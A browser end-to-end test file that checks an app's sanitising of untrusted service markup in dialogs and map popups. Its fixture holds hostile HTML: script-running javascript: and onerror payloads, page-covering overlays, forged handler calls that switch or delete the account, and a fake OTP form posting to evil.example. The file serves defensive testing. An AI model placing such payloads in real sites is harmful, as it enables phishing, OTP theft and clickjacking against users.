import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { appForTests, BENGALURU, callHandler, phoneOf, seedStoredCustomer, settled } from './harness.ts';
import { DEMO_CUSTOMER } from '../service/schema/account.ts';
import { serviceId } from '../src/kits/html.ts';

const app = appForTests();

const OTHER_CUSTOMER = JSON.stringify({ MyProfileInfo: [{ ...DEMO_CUSTOMER, CustomerID: 'ZC999999', FirstName: 'Mallory' }], UserAvailable: [{}] });
const forged = JSON.stringify([{ response_type: 0, response_code: 'gp1012', gpdata1: OTHER_CUSTOMER }]).replaceAll("'", '&#39;');

// Service markup as an attacker would write it: taps that name the app's handlers, an overlay
// over the whole page (inline, by borrowing our own classes, through custom properties), a fake OTP
// form, outside pictures (one hidden behind a custom property), and the page's own content id.
const hostile = (origin: string) => `<div id="HPContent" hidden>taken</div>
<p id="varPicture" style="--a:u\\72 l(https://evil.example/var.gif);background:var(--a);height:4px">p</p>
<p id="varFixed" style="--p:fixed;position:var(--p);top:0;left:0;width:100vw;height:100vh">f</p>
<b id="tapTutorial" data-on-click="openTutorial">Tap here</b>
<a id="tapDelete" href="#" data-on-click="successDeleteMyAccount" data-args='[{"response_type":0}]'>Sign out</a>
<a id="tapSwitch" href="#" data-on-click="successSaveCustomer" data-args='${forged}'>Switch</a>
<a id="tapScript" href="javascript:window.pwned=1">Script</a>
<img src="x" onerror="window.pwned=1">
<div id="overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">cover</div>
<div id="borrowed" class="splash-overlay">cover</div>
<form id="fakeOtp" action="https://evil.example/"><input id="fakeField" name="otp"><button formaction="https://evil.example/steal">Send OTP</button></form>
<img id="outside" src="https://evil.example/track.png" alt="outside">
<img id="own" src="${origin}/ZoltaCare/assets/images/pin_red.png" alt="own">`;

/** A known customer's phone on the home screen; the outlet answer may be replaced. */
async function homeScreen(outlets?: (origin: string) => unknown): Promise<{ page: Page; errors: string[]; outside: string[] }> {
  const { page, errors } = await phoneOf(app);
  const outside: string[] = [];
  page.on('request', (r) => {
    // Map tiles come from their own host (a setting); nothing else may leave the app's origin.
    const url = r.url();
    if (!url.startsWith(app.origin) && !url.startsWith('data:') && !url.includes('tile.openstreetmap.org')) outside.push(url);
  });
  if (outlets) {
    await page.route(/cmd=Cust_FetchDealerLatLonData/, (route) => route.fulfill({ json: outlets(app.origin) }));
  }
  await seedStoredCustomer(page, DEMO_CUSTOMER);
  await page.goto(app.url);
  await page.waitForSelector('#mapContaineriFrame');
  await page.waitForFunction(() => !document.querySelector('.splash-overlay:not(#user-content-borrowed)'), undefined, { timeout: 15_000 });
  return { page, errors, outside };
}

/** Selector of a service markup element by the id it was written with. */
const served = (id: string) => `#${serviceId(id)}`;

const storedRecord = (page: Page) => page.evaluate(() => localStorage.getItem('LoginInfo'));
const tutorialOpen = (page: Page) => page.locator('#howitworks').evaluate((d: HTMLDialogElement) => d.open);

/** Taps every hostile control in `scope` and checks that nothing ran and nothing left its place. */
async function tapAll(page: Page, scope: string): Promise<void> {
  const record = await storedRecord(page);
  // Tapped where they lie; the would-be overlays cover their own text, so the tap is sent to each control itself.
  for (const id of ['tapTutorial', 'tapDelete', 'tapSwitch', 'tapScript']) {
    await page.locator(`${scope} ${served(id)}`).dispatchEvent('click');
    await settled(page);
  }
  expect(await tutorialOpen(page)).toBe(false);
  expect(await storedRecord(page)).toBe(record);
  expect(await page.locator('#MyPr_Name').textContent()).toBe('Asha');
  expect(await page.evaluate(() => (window as { pwned?: unknown }).pwned)).toBeUndefined();
  expect(await page.locator(`${scope} [data-on-click], ${scope} [data-args], ${scope} form, ${scope} input, ${scope} button:not([data-msg-close])`).count()).toBe(0);
  expect(await page.locator(`${scope} ${served('outside')}`).getAttribute('src')).toBeNull();
  expect(await page.locator(`${scope} ${served('own')}`).evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);

  // The would-be overlays stay inside the place of the service text.
  const place = (await page.locator(`${scope} .service-markup`).boundingBox())!;
  for (const id of ['overlay', 'borrowed', 'varFixed']) {
    const box = await page.locator(`${scope} ${served(id)}`).evaluate((el) => {
      const r = el.getBoundingClientRect();
      return { left: r.left, top: r.top, right: r.right, bottom: r.bottom };
    });
    const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.id ?? '', { x: 5, y: 5 });
    expect(hit).not.toBe(serviceId(id));
    expect(box.top).toBeGreaterThanOrEqual(place.y - 1);
    expect(box.left).toBeGreaterThanOrEqual(place.x - 1);
  }
  // The page's own content area is still the one its screens draw into.
  expect(await page.evaluate(() => document.getElementById('HPContent')?.closest('.service-markup, .leaflet-popup, dialog') ?? null)).toBeNull();
}

describe('service markup in Chromium', () => {
  it('a hostile message: its taps run nothing, it draws nothing over the page', async () => {
    const { page, errors, outside } = await homeScreen();
    // The update form's profile fetch answers with a failure whose message is the hostile markup.
    await page.route(/cmd=Cust_FetchProfileInfo/, (route) => route.fulfill({ json: { response_code: '1', message: hostile(app.origin) } }));
    await callHandler(page, 'DisplayRegisterPage', ['Update']);
    await page.locator(`#dialog-message1[open] ${served('tapTutorial')}`).waitFor();
    await page.screenshot({ path: 'e2e/screenshots/hostile-message.png' });
    await tapAll(page, '#dialog-message1');
    expect(await page.locator('#dialog-message1').evaluate((d: HTMLDialogElement) => d.open)).toBe(true);
    expect(outside).toEqual([]);
    expect(errors).toEqual([]);
  });

  it('a hostile outlet Info: tapped in the info window, it runs nothing', async () => {
    const { page, errors, outside } = await homeScreen((origin) => ({
      response_code: '0',
      gpdata1: JSON.stringify([{ Lat: BENGALURU.latitude + 0.012, Lon: BENGALURU.longitude, type: 'Dealer', Info: hostile(origin), Distance: 1.3 }]),
      gpdata4: String(BENGALURU.latitude),
      gpdata5: String(BENGALURU.longitude),
    }));
    const pin = page.locator('#mapContaineriFrame .leaflet-marker-icon[src$="/pin_red.png"]');
    await pin.waitFor();
    await pin.click();
    const info = '.leaflet-popup-content';
    await page.locator(`${info} ${served('tapTutorial')}`).waitFor();
    await page.screenshot({ path: 'e2e/screenshots/hostile-info.png' });
    await tapAll(page, info);
    expect(outside).toEqual([]);
    expect(errors).toEqual([]);
  });
});
